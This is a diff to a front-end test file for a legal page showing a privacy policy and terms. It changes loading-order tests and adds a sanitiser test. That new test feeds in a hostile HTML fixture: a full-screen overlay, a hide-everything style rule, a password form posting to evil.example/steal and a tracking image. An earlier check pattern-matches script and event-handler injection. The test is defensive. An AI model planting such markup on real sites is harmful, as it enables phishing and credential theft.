@@ -1,9 +1,11 @@
 import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
-import { screen, waitFor } from '@testing-library/react';
+import { fireEvent, screen, waitFor, within } from '@testing-library/react';
 import { AppDataHelper } from '../../state/app_data_helper';
 import { tr } from '../../i18n/app_localizations';
 import { NavigationHelper } from '../../framework/navigation_helper';
 import { FakeHttp, ok } from '../../test/fake_http';
+import { platform } from '../../platform';
+import { FakeUrlLauncher } from '../../platform/url_launcher';
 import { settle } from '../../test/render_app';
 import { setUpScreens, tearDownScreens } from '../../test/screen_test_kit';
 
@@ -64,34 +66,35 @@ describe('the legal page', () => {
     ]);
   }, 20_000);
 
-  it('waits for the terms even when the policy came first, then shows the policy at once', async () => {
+  it('shows the policy as soon as it arrives, before the terms', async () => {
     const pages = holdPages();
     await open('/leagl');
-    pages.privacy('<p>Policy text</p>');
-    await settle(10);
     expect(screen.getByRole('progressbar')).toBeTruthy();
-    expect(card()).toBeNull();
-    pages.terms('<p>Terms text</p>');
+    pages.privacy('<p>Policy text</p>');
     await waitFor(() => expect(card()?.textContent).toBe('Policy text'));
     expect(screen.getByRole('heading').textContent).toBe(tr('privacy_policy'));
+    expect(screen.queryByRole('progressbar')).toBeNull();
+    pages.terms('<p>Terms text</p>');
+    await settle(10);
     expect(screen.queryByText('Terms text')).toBeNull();
   }, 20_000);
 
-  it('shows the title and an empty card when the terms came first', async () => {
+  it('keeps the spinner while only the terms have come, and shows the policy when it comes', async () => {
     const pages = holdPages();
     await open('/leagl');
     pages.terms('<p>Terms</p>');
-    await waitFor(() => expect(card()).not.toBeNull());
-    expect(card()?.textContent).toBe('');
+    await settle(20);
+    expect(screen.getByRole('progressbar')).toBeTruthy();
+    expect(card()).toBeNull();
     pages.privacy('<p>Later</p>');
     await waitFor(() => expect(card()?.textContent).toBe('Later'));
   }, 20_000);
 
-  it('keeps the spinner for terms with empty content', async () => {
+  it('keeps the spinner for a policy with empty content', async () => {
     const pages = holdPages();
     await open('/leagl');
-    pages.terms('');
-    pages.privacy('<p>Policy</p>');
+    pages.terms('<p>Terms</p>');
+    pages.privacy('');
     await settle(20);
     expect(screen.getByRole('progressbar')).toBeTruthy();
   }, 20_000);
@@ -107,5 +110,25 @@ describe('the legal page', () => {
     expect(html).not.toMatch(/<script|onerror|javascript:|<iframe/i);
     await settle(20);
     expect(alert).not.toHaveBeenCalled();
+  }, 20_000);
+
+  it('keeps the policy inside its card: no overlay, no form, nothing foreign loaded, links opened outside', async () => {
+    const launcher = new FakeUrlLauncher();
+    platform.set({ urlLauncher: launcher });
+    const pages = holdPages();
+    await open('/leagl');
+    pages.privacy(
+      '<div style="position:fixed;inset:0;z-index:9999;background:red" class="MuiModal-root">Covered</div>' +
+        '<style>* { display: none }</style>' +
+        '<form action="https://evil.example/steal"><input type="password" name="pw"><button>Sign in</button></form>' +
+        '<p>Read <a href="https://evil.example/more">more</a></p><img src="https://evil.example/track.gif">',
+    );
+    await waitFor(() => expect(card()?.textContent).toContain('Covered'));
+    const shown = card()?.querySelector('.html-view') as HTMLElement;
+    expect(shown.querySelector('[style], [class], style, form, input, button, img')).toBeNull();
+    expect([...shown.querySelectorAll('p, div')].map((block) => block.getAttribute('dir'))).toEqual(['auto', 'auto']);
+    fireEvent.click(within(shown).getByText('more'));
+    expect(launcher.launched).toEqual(['https://evil.example/more']);
+    expect(document.querySelector('[data-route="/leagl"]')).not.toBeNull();
   }, 20_000);
 });
